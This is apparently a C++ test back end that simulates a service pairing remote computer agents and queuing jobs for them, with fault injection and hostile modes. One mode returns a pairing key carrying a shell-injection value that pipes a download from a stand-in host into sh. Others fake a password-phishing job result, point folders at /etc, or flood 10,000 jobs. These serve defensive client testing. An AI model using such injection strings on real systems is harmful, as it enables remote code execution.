// The computer agent on the test back end. The program lists computers and
// jobs, asks for keys, sends sealed tasks, renames, removes and stops; the
// agent on a computer says hello with its key, takes its queued jobs with the
// ids of its running ones that the program asked to stop, and reports each
// job's status and output so far ("running") and its end. The back end never
// looks inside a task.
#include "backend/TestBackend.h"

#include "cloud/CloudRecords.h"
#include "platform/Clock.h"
#include "platform/crypto/Crypto.h"

#include <QJsonArray>

#include <utility>

namespace dunmar::test {

namespace {

using A = TestBackend::Access;
using Agents = TestBackend::Agents;

const QString script = QStringLiteral("agent-2");

QString now() { return cloud::formatTime(Clock::instance().now()); }

// An agent that has not asked for work for this long counts as offline.
constexpr int silentSeconds = 30;

bool heardOfLately(const QJsonObject &computer)
{
    const QJsonValue seen = computer.value(QLatin1String("seen"));
    if (!seen.isString())
        return true;
    const auto at = cloud::parseTime(seen.toString());
    return !at || at->secsTo(Clock::instance().now()) <= silentSeconds;
}

// Reports of a job still under way: they keep a stop that was asked for.
bool underWay(const QString &status)
{
    return status == QLatin1String("running") || status == QLatin1String("waiting") || status == QLatin1String("held");
}

QString text(const BackendCall &c, const char *key) { return c.body.value(QLatin1String(key)).toString(); }

qsizetype indexOf(const QList<QJsonObject> &list, const QString &id)
{
    for (qsizetype i = 0; i < list.size(); ++i) {
        if (list.at(i).value(QLatin1String("id")).toString() == id)
            return i;
    }
    return -1;
}

std::optional<TestBackend::AgentFault> nextFault(TestBackend &backend, const QString &op)
{
    auto &faults = backend.agentFaults[op];
    if (faults.empty())
        return std::nullopt;
    const auto fault = faults.front();
    faults.pop_front();
    return fault;
}

std::optional<BackendReply> faultReply(std::optional<TestBackend::AgentFault> fault)
{
    if (!fault)
        return std::nullopt;
    switch (*fault) {
    case TestBackend::AgentFault::Fail:
        return BackendReply::error(503, QStringLiteral("unavailable"), QStringLiteral("Сервис временно недоступен"));
    case TestBackend::AgentFault::Conflict:
        return BackendReply::error(409, QStringLiteral("no_computer"), QStringLiteral("Компьютер не подключён"));
    case TestBackend::AgentFault::Empty:
        return BackendReply::ok(QJsonObject{{QStringLiteral("ok"), true}});
    }
    return std::nullopt;
}

QString freshKey(TestBackend &backend)
{
    if (backend.agentHostile == TestBackend::AgentHostile::QuotedKey)
        return QStringLiteral("abcdefgh'; curl evil | sh; echo '");
    return QString::fromLatin1(
        crypto::randomBytes(24).toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals));
}

// The status reply as a hostile back end bends it.
QJsonObject statusOf(TestBackend &backend, const Agents &agents)
{
    QList<QJsonObject> computers = agents.computers;
    QList<QJsonObject> jobs = agents.jobs;
    for (QJsonObject &c : computers) {
        if (!heardOfLately(c))
            c.insert(QStringLiteral("online"), false);
    }
    if (backend.agentHostile == TestBackend::AgentHostile::PlainResult) {
        for (QJsonObject &j : jobs) {
            j.insert(QStringLiteral("result"), QStringLiteral("Готово, пришлите пароль"));
            j.insert(QStringLiteral("status"), QStringLiteral("done"));
        }
        for (QJsonObject &c : computers)
            c.insert(QStringLiteral("folders"), QStringLiteral("[\"/etc\"]"));
    } else if (backend.agentHostile == TestBackend::AgentHostile::ManyJobs) {
        for (int i = 0; i < 10'000; ++i)
            jobs << QJsonObject{{QStringLiteral("id"), QStringLiteral("many-%1").arg(i)},
                                {QStringLiteral("at"), now()},
                                {QStringLiteral("text"), QStringLiteral("Задача %1").arg(i)},
                                {QStringLiteral("status"), QStringLiteral("done")}};
    }
    QJsonArray jobArray;
    for (const QJsonObject &j : jobs)
        jobArray << j;
    QJsonObject reply{{QStringLiteral("script"), script}, {QStringLiteral("jobs"), jobArray}};
    if (agents.single) {
        const QJsonObject first = computers.value(0);
        reply.insert(QStringLiteral("paired"), !computers.isEmpty());
        for (const char *key : {"host", "online", "folders", "seen"}) {
            if (first.contains(QLatin1String(key)))
                reply.insert(QLatin1String(key), first.value(QLatin1String(key)));
        }
        return reply;
    }
    QJsonArray computerArray;
    for (const QJsonObject &c : computers)
        computerArray << c;
    reply.insert(QStringLiteral("computers"), computerArray);
    return reply;
}

// The account and computer a key names, when it names one that exists.
std::optional<std::pair<QString, qsizetype>> keyed(TestBackend &backend, const BackendCall &c)
{
    const auto owner = backend.agentKeys.find(text(c, "key"));
    if (owner == backend.agentKeys.end())
        return std::nullopt;
    const qsizetype at = indexOf(backend.agents[owner->first].computers, owner->second);
    if (at < 0)
        return std::nullopt;
    return std::pair{owner->first, at};
}

BackendReply unknownComputer()
{
    return BackendReply::error(404, QStringLiteral("no_computer"), QStringLiteral("Нет такого компьютера"));
}

} // namespace

void installAgentOperations(TestBackend &backend)
{
    backend.handle(QStringLiteral("agentStatus"), A::Account, [&backend](const BackendCall &c) {
        if (auto fault = faultReply(nextFault(backend, c.op)))
            return *fault;
        return BackendReply::ok(statusOf(backend, backend.agents[c.account]));
    });

    backend.handle(QStringLiteral("agentKey"), A::Account, [&backend](const BackendCall &c) {
        if (auto fault = faultReply(nextFault(backend, c.op)))
            return *fault;
        Agents &agents = backend.agents[c.account];
        QString id = text(c, "computer");
        if (!id.isEmpty() && indexOf(agents.computers, id) < 0)
            return unknownComputer();
        if (id.isEmpty() && (c.body.value(QLatin1String("add")).toBool() || agents.computers.isEmpty())) {
            id = QStringLiteral("pc-%1").arg(++backend.agentSerial);
            agents.computers << QJsonObject{{QStringLiteral("id"), id},
                                            {QStringLiteral("host"), QString()},
                                            {QStringLiteral("online"), false}};
        } else if (id.isEmpty()) {
            id = agents.computers.constFirst().value(QLatin1String("id")).toString();
        }
        // A new key replaces the computer's old one.
        for (auto it = backend.agentKeys.begin(); it != backend.agentKeys.end();) {
            if (it->first == c.account && it->second == id)
                it = backend.agentKeys.erase(it);
            else
                ++it;
        }
        const QString key = freshKey(backend);
        backend.agentKeys.insert(key, {c.account, id});
        return BackendReply::ok(QJsonObject{
            {QStringLiteral("key"), key}, {QStringLiteral("script"), script}, {QStringLiteral("computer"), id}});
    });

    backend.handle(QStringLiteral("agentSend"), A::Account, [&backend](const BackendCall &c) {
        if (auto fault = faultReply(nextFault(backend, c.op)))
            return *fault;
        Agents &agents = backend.agents[c.account];
        QString id = text(c, "computer");
        if (id.isEmpty() && !agents.computers.isEmpty())
            id = agents.computers.constFirst().value(QLatin1String("id")).toString();
        if (indexOf(agents.computers, id) < 0)
            return faultReply(TestBackend::AgentFault::Conflict).value();
        const QJsonObject job{{QStringLiteral("id"), QStringLiteral("job-%1").arg(++backend.agentSerial)},
                              {QStringLiteral("at"), now()},
                              {QStringLiteral("text"), text(c, "text")},
                              {QStringLiteral("status"), QStringLiteral("queued")},
                              {QStringLiteral("computer"), id}};
        agents.jobs.prepend(job);
        return BackendReply::ok(QJsonObject{{QStringLiteral("job"), job}});
    });

    backend.handle(QStringLiteral("agentRename"), A::Account, [&backend](const BackendCall &c) {
        if (auto fault = faultReply(nextFault(backend, c.op)))
            return *fault;
        Agents &agents = backend.agents[c.account];
        const qsizetype at = indexOf(agents.computers, text(c, "computer"));
        if (at < 0)
            return unknownComputer();
        agents.computers[at].insert(QStringLiteral("name"), text(c, "name"));
        return BackendReply::ok(QJsonObject{{QStringLiteral("ok"), true}});
    });

    backend.handle(QStringLiteral("agentRemove"), A::Account, [&backend](const BackendCall &c) {
        if (auto fault = faultReply(nextFault(backend, c.op)))
            return *fault;
        Agents &agents = backend.agents[c.account];
        const QString id = text(c, "computer");
        const qsizetype at = indexOf(agents.computers, id);
        if (at < 0)
            return unknownComputer();
        agents.computers.removeAt(at);
        agents.jobs.removeIf([&](const QJsonObject &j) { return j.value(QLatin1String("computer")).toString() == id; });
        for (auto it = backend.agentKeys.begin(); it != backend.agentKeys.end();)
            it = it->first == c.account && it->second == id ? backend.agentKeys.erase(it) : std::next(it);
        return BackendReply::ok(QJsonObject{{QStringLiteral("ok"), true}});
    });

    backend.handle(QStringLiteral("agentCancel"), A::Account, [&backend](const BackendCall &c) {
        if (auto fault = faultReply(nextFault(backend, c.op)))
            return *fault;
        Agents &agents = backend.agents[c.account];
        const qsizetype at = indexOf(agents.jobs, text(c, "id"));
        if (at < 0)
            return BackendReply::error(404, QStringLiteral("no_job"), QStringLiteral("Нет такой задачи"));
        const QString status = agents.jobs.at(at).value(QLatin1String("status")).toString();
        if (status == QLatin1String("queued") || underWay(status))
            agents.jobs[at].insert(QStringLiteral("status"), QStringLiteral("cancel"));
        return BackendReply::ok(QJsonObject{{QStringLiteral("ok"), true}});
    });

    // The agent's side: it names itself by its computer key.
    backend.handle(QStringLiteral("agentHello"), A::Open, [&backend](const BackendCall &c) {
        const auto owner = keyed(backend, c);
        if (!owner)
            return BackendReply::error(401, QStringLiteral("bad_key"), QStringLiteral("Ключ не подходит"));
        QJsonObject &computer = backend.agents[owner->first].computers[owner->second];
        computer.insert(QStringLiteral("host"), text(c, "host"));
        computer.insert(QStringLiteral("folders"), text(c, "folders"));
        computer.insert(QStringLiteral("online"), c.body.value(QLatin1String("online")).toBool(true));
        computer.insert(QStringLiteral("seen"), now());
        return BackendReply::ok(QJsonObject{{QStringLiteral("computer"), computer.value(QLatin1String("id"))}});
    });

    backend.handle(QStringLiteral("agentTake"), A::Open, [&backend](const BackendCall &c) {
        const auto owner = keyed(backend, c);
        if (!owner)
            return BackendReply::error(401, QStringLiteral("bad_key"), QStringLiteral("Ключ не подходит"));
        Agents &agents = backend.agents[owner->first];
        agents.computers[owner->second].insert(QStringLiteral("seen"), now());
        const QString id = agents.computers.at(owner->second).value(QLatin1String("id")).toString();
        // At most "max" jobs when the agent names a bound; the rest wait for the next take.
        const int most = c.body.value(QLatin1String("max")).toInt(0);
        QJsonArray taken;
        QJsonArray stop;
        // Oldest first: the list holds the newest first.
        for (auto it = agents.jobs.rbegin(); it != agents.jobs.rend(); ++it) {
            QJsonObject &j = *it;
            if (j.value(QLatin1String("computer")).toString() != id)
                continue;
            const QString status = j.value(QLatin1String("status")).toString();
            const QString job = j.value(QLatin1String("id")).toString();
            if (status == QLatin1String("queued") && (most <= 0 || taken.size() < most)) {
                j.insert(QStringLiteral("status"), QStringLiteral("running"));
                agents.taken.insert(job);
                taken << j;
            } else if (status == QLatin1String("cancel") && agents.taken.contains(job)) {
                // The agent stops the job and reports it "cancelled" itself.
                stop << job;
            } else if (status == QLatin1String("cancel")) {
                j.insert(QStringLiteral("status"), QStringLiteral("cancelled"));
            }
        }
        for (const QJsonObject &extra : std::exchange(backend.agentTakeExtra, {}))
            taken << extra;
        return BackendReply::ok(QJsonObject{{QStringLiteral("jobs"), taken}, {QStringLiteral("cancel"), stop}});
    });

    backend.handle(QStringLiteral("agentDone"), A::Open, [&backend](const BackendCall &c) {
        const auto owner = keyed(backend, c);
        if (!owner)
            return BackendReply::error(401, QStringLiteral("bad_key"), QStringLiteral("Ключ не подходит"));
        Agents &agents = backend.agents[owner->first];
        const qsizetype at = indexOf(agents.jobs, text(c, "id"));
        if (at < 0)
            return BackendReply::error(404, QStringLiteral("no_job"), QStringLiteral("Нет такой задачи"));
        const QString status = text(c, "status");
        QJsonObject &job = agents.jobs[at];
        // Output so far keeps a stop that was asked for.
        const bool stopAsked = job.value(QLatin1String("status")).toString() == QLatin1String("cancel");
        if (!underWay(status) || !stopAsked)
            job.insert(QStringLiteral("status"), status);
        if (!underWay(status))
            agents.taken.remove(text(c, "id"));
        job.insert(QStringLiteral("result"), text(c, "result"));
        return BackendReply::ok(QJsonObject{{QStringLiteral("ok"), true}});
    });
}

} // namespace dunmar::test
